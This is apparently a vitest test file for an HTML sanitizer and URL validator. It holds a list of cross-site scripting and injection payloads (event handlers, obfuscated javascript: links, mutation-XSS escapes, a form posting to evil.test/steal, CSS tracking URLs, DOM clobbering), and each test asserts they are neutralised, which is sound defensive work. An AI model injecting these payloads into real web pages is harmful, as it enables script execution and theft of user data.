import { describe, expect, it } from 'vitest'
import { isWebAddress, sanitizeHtml } from './sanitize'

const CANARY = 'window.__canary=1'

// Each entry is a way server HTML has been used to run script, load a document, submit data or fetch
// from outside. None may survive in a form that does any of that.
const hostile: [string, string][] = [
  ['img onerror', `<img src="x" onerror="${CANARY}">text`],
  ['script element', `<script>${CANARY}</script>text`],
  ['svg onload', `<svg onload="${CANARY}"><circle r="4"></circle></svg>text`],
  ['svg script', `<svg><script>${CANARY}</script></svg>text`],
  ['svg animate href', `<svg><a><animate attributeName="href" values="javascript:${CANARY}"/><text y="20">x</text></a></svg>`],
  ['math mglyph style escape', `<math><mtext><table><mglyph><style><img src=x onerror="${CANARY}">`],
  ['noscript title escape', `<noscript><p title="</noscript><img src=x onerror=${CANARY}>">`],
  ['javascript: with a tab', `<a href="java\tscript:${CANARY}">link</a>`],
  ['javascript: with a newline and blanks', `<a href="  java\nscript:${CANARY}">link</a>`],
  ['javascript: as entities', `<a href="&#106;&#97;vascript&#58;${CANARY}">link</a>`],
  ['javascript: mixed case and colon entity', `<a href="JaVaScRiPt&colon;${CANARY}">link</a>`],
  ['data: html link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>`],
  ['data: svg picture', `<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">`],
  ['vbscript: link', `<a href="vbscript:msgbox(1)">link</a>`],
  ['protocol-relative link', `<a href="//evil.test/x">link</a>`],
  ['iframe', `<iframe src="https://evil.test" srcdoc="<script>${CANARY}</script>"></iframe>text`],
  ['form with inputs', `<form action="https://evil.test/steal"><input name="pw" autofocus onfocus="${CANARY}"><button formaction="javascript:${CANARY}">go</button></form>`],
  ['object and embed', `<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">`],
  ['style element import', `<style>@import url(https://evil.test/x.css); body{display:none}</style>text`],
  ['style url()', `<div style="background:url(https://evil.test/track.png)">text</div>`],
  ['style url() behind an escape', `<div style="background-image:u\\72 l(https://evil.test/t.png)">text</div>`],
  ['style expression', `<div style="width:expression(${CANARY})">text</div>`],
  ['style fixed overlay', `<div style="position:fixed;top:0;left:0;width:100%;height:100%">text</div>`],
  ['event attributes on prose', `<p onclick="${CANARY}" onmouseover="${CANARY}">text</p>`],
  ['details ontoggle', `<details open ontoggle="${CANARY}"><summary>s</summary></details>`],
  ['body onload', `<body onload="${CANARY}">text</body>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${CANARY}">text`],
  ['base href', `<base href="https://evil.test/">text`],
  ['link stylesheet', `<link rel="stylesheet" href="https://evil.test/x.css">text`],
  ['video source onerror', `<video><source onerror="${CANARY}"></video>text`],
  ['srcset beside a bad src', `<img srcset="https://evil.test/a.png 1x" src="x" onerror="${CANARY}">`],
  ['template content', `<template><img src=x onerror="${CANARY}"></template>text`],
  ['dom clobbering names', `<img name="getElementById" id="cookie" src="https://ok.test/a.png"><form id="__proto__"></form>`],
  ['target and rel on a link', `<a href="https://ok.test/" target="_top" rel="opener">ok</a>`],
]

const ALLOWED = new Set([
  'a', 'abbr', 'b', 'big', 'blockquote', 'br', 'caption', 'center', 'code', 'col', 'colgroup', 'dd', 'del',
  'div', 'dl', 'dt', 'em', 'figcaption', 'figure', 'font', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'hr', 'i',
  'img', 'ins', 'li', 'mark', 'ol', 'p', 'pre', 'q', 's', 'section', 'small', 'span', 'strike', 'strong',
  'sub', 'sup', 'table', 'tbody', 'td', 'tfoot', 'th', 'thead', 'tr', 'u', 'ul',
])

function parse(html: string): Element[] {
  const box = document.createElement('div')
  box.innerHTML = html
  return Array.from(box.querySelectorAll('*'))
}

describe('sanitizeHtml', () => {
  it.each(hostile)('%s: nothing that runs, loads or submits survives', (_name, input) => {
    const out = sanitizeHtml(input)
    expect(out).not.toMatch(/javascript|vbscript|data:|on[a-z]+\s*=|<script|<iframe|<svg|<math|<form|<style/i)
    for (const el of parse(out)) {
      expect(ALLOWED.has(el.tagName.toLowerCase())).toBe(true)
      for (const attr of Array.from(el.attributes)) {
        expect(attr.name.startsWith('on')).toBe(false)
        expect(['id', 'name', 'class', 'target', 'rel', 'srcset', 'formaction', 'action']).not.toContain(attr.name)
        if (attr.name === 'href' || attr.name === 'src') expect(isWebAddress(attr.value)).toBe(true)
        if (attr.name === 'style') expect(attr.value).not.toMatch(/url|expression|fixed|\\/i)
      }
    }
    expect(sanitizeHtml(out)).toBe(out)
  })

  it('keeps the prose, pictures and web links an editor writes', () => {
    const input =
      '<h2>标题</h2><p style="color: red; text-align: center">你好 <strong>粗</strong> <em>斜</em>' +
      '<a href="https://example.test/page?a=1&amp;b=2">链接</a></p>' +
      '<p><img src="https://static.example.test/a.png" style="max-width:100%;height:auto" alt="图"></p>' +
      '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table><ul><li>一</li></ul>'
    const out = sanitizeHtml(input)
    expect(out).toBe(input)
    expect(sanitizeHtml(out)).toBe(out)
  })

  it('keeps the text of dropped wrappers but not the source of scripts and styles', () => {
    const out = sanitizeHtml('<form><label>留下</label></form><script>var gone=1</script><style>.gone{}</style>')
    expect(out).toContain('留下')
    expect(out).not.toContain('gone')
  })

  it.each([
    [null, ''],
    [undefined, ''],
    ['', ''],
    ['plain text', 'plain text'],
    [12, '12'],
  ])('turns %j into %j', (input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected)
  })
})

describe('isWebAddress', () => {
  it.each([
    ['https://a.test/x', true],
    ['HTTP://a.test', true],
    [' https://a.test', true],
    ['//a.test/x', false],
    ['/relative/path', false],
    ['javascript:alert(1)', false],
    ['java\tscript:alert(1)', false],
    ['data:text/html,x', false],
    ['https:/\\evil.test', false],
    ['mailto:a@b.test', false],
  ])('%j -> %s', (value, expected) => {
    expect(isWebAddress(value)).toBe(expected)
  })
})
